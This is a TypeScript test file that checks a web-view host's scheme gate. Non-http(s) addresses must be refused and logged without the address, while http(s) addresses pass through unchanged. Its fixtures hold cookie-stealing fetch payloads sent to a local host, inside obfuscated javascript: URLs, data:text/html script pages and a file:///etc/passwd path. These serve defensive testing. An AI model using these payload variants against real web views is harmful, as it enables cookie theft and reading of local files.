/*
 * Runs launch and reload commands through the channel against a host that only records what would
 * be loaded. Refused addresses must leave no load, a fixed series of reports to the UI and a log
 * line without the address; http(s) addresses must arrive unchanged and cause no reports. The last
 * test feeds the scheme check very long input.
 */
import { logHub } from '../logger';
import { connectHost } from './host.test-support';
import { isWebAddress, UNSUPPORTED_SCHEME_CODE, WebViewHost, type HostRect, type ViewConfig } from './index';

// The host's one gate for what a web view loads: every launch and reload passes it, whatever page
// or value the address came from.

class RecordingHost extends WebViewHost {
  /**
   * Filled only by `launch` and `reloadUrl`, the two commands that carry an address to load.
   */
  readonly loads: { command: string; url: string }[] = [];
  protected launch(_key: string, config: ViewConfig): void {
    this.loads.push({ command: 'launch', url: config.url });
  }
  protected reloadUrl(_key: string, url: string): void {
    this.loads.push({ command: 'reloadUrl', url });
  }
  protected close(): void {}
  protected goBack(): void {}
  protected canGoBack(): boolean {
    return false;
  }
  protected show(): void {}
  protected hide(): void {}
  protected resize(_key: string, _rect: HostRect): void {}
  protected setCookies(): void {}
  protected showToast(): void {}
  protected readCookies(): string | null {
    return null;
  }
}

/**
 * The policy allows everything, so a refusal in these tests can only come from the scheme check.
 */
const connect = () => connectHost((messenger) => new RecordingHost(messenger, { allows: () => true }));

const SCRIPT = "fetch('http://127.0.0.2:9/steal?c='+document.cookie)";

/** Addresses that must never reach a page, in the spellings a browser still reads as their scheme. */
const REFUSED: [string, string][] = [
  ['javascript:', `javascript:${SCRIPT}`],
  ['javascript: in mixed case', `JaVaScRiPt:${SCRIPT}`],
  ['javascript: after blanks and tabs', ` \t  javascript:${SCRIPT}`],
  ['javascript: with a line feed in the scheme', `java\nscript:${SCRIPT}`],
  ['javascript: with a tab and a carriage return in the scheme', `jav\ta\rscript:${SCRIPT}`],
  ['javascript: after control characters', `\u0000\u001fjavascript:${SCRIPT}`],
  ['javascript: with a comment line', 'javascript://%0aalert(1)'],
  ['data:text/html', `data:text/html,<script>${SCRIPT}</script>`],
  ['data: in Base64', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
  ['vbscript:', 'vbscript:msgbox(1)'],
  ['file:', 'file:///etc/passwd'],
  ['blob:', 'blob:http://127.0.0.1:8787/0b8e'],
  ['about:', 'about:blank'],
  ['an address without a scheme', '/web/first'],
  ['an address after a no-break space', '\u00a0http://127.0.0.1/web/first'],
  ['the empty text', ''],
];

/**
 * The upper-case scheme and the leading blanks show that normalizing serves the check alone; the
 * address is handed on as given.
 */
const LOADED = ['http://127.0.0.1:8787/web/first?x=1', 'https://content.example/page', 'HTTPS://content.example/', '  http://127.0.0.1/web/first'];

describe('the web-view host', () => {
  it.each(REFUSED)('loads no %s address, reports a failed load and logs the scheme alone', async (_name, url) => {
    const { host, ui, received } = connect();
    const lines: string[] = [];
    // `tap` returns the function that stops it; calling that in `finally` keeps one case's lines
    // out of the next, even after a failure.
    const untap = logHub.tap((record) => lines.push(record.message));
    try {
      await ui.invokeMethod('launch', { url, keyWebView: '0:1', headers: {}, javascriptChannelNames: [] });
      await ui.invokeMethod('reloadUrl', { url, keyWebView: '0:1', headers: {} });
    } finally {
      untap();
    }
    // The launch makes the view without a page, so the page's later commands still find it.
    expect(host.loads).toEqual([{ command: 'launch', url: '' }]);
    // Flattens each call to one word or an error with its code, so that kind and order can be
    // compared in one list.
    const reports = received.map((r) => (r.method === 'onState' ? `${r.args.type}` : r.method === 'onHttpError' ? `error ${r.args.code}` : r.method));
    const failedLoad = ['startLoad', `error ${UNSUPPORTED_SCHEME_CODE}`, 'abortLoad', 'onProgressChanged'];
    // The series appears twice, once for the launch and once for the reload.
    expect(reports).toEqual([...failedLoad, ...failedLoad]);
    // The UI gets the address exactly as sent, unlike the log.
    expect(received.filter((r) => r.method === 'onHttpError').every((r) => r.args.url === url && r.args.keyWebView === '0:1')).toBe(true);
    const refusals = lines.filter((line) => line.includes('is not loaded'));
    expect(refusals).toHaveLength(2);
    // The words looked for come from the refused addresses: `fetch` from the script, `script>`
    // from the HTML page and `passwd` from the file path.
    for (const line of refusals) {
      expect(line).not.toContain('fetch');
      expect(line).not.toContain('script>');
      expect(line).not.toContain('passwd');
    }
  });

  it.each(LOADED)('loads the http(s) address %j', async (url) => {
    const { host, ui, received } = connect();
    await ui.invokeMethod('launch', { url, keyWebView: '0:1', headers: {}, javascriptChannelNames: [] });
    await ui.invokeMethod('reloadUrl', { url, keyWebView: '0:1', headers: {} });
    expect(host.loads).toEqual([
      { command: 'launch', url },
      { command: 'reloadUrl', url },
    ]);
    // The recording host sends nothing itself, so any call here would mean that an address was
    // refused.
    expect(received).toEqual([]);
  });

  it('reads a scheme in time linear in the address, however long', () => {
    // Half a million leading blanks are stepped over one at a time before the scheme is found.
    expect(isWebAddress(`${' '.repeat(500_000)}javascript:${'x'.repeat(500_000)}`)).toBe(false);
    // The blanks stand before a final `x`, so cutting from the end stops at once; a pattern for
    // trailing blanks could instead retry from each blank and take quadratic time.
    expect(isWebAddress(`http://127.0.0.1/${' '.repeat(500_000)}x`)).toBe(true);
  });
});
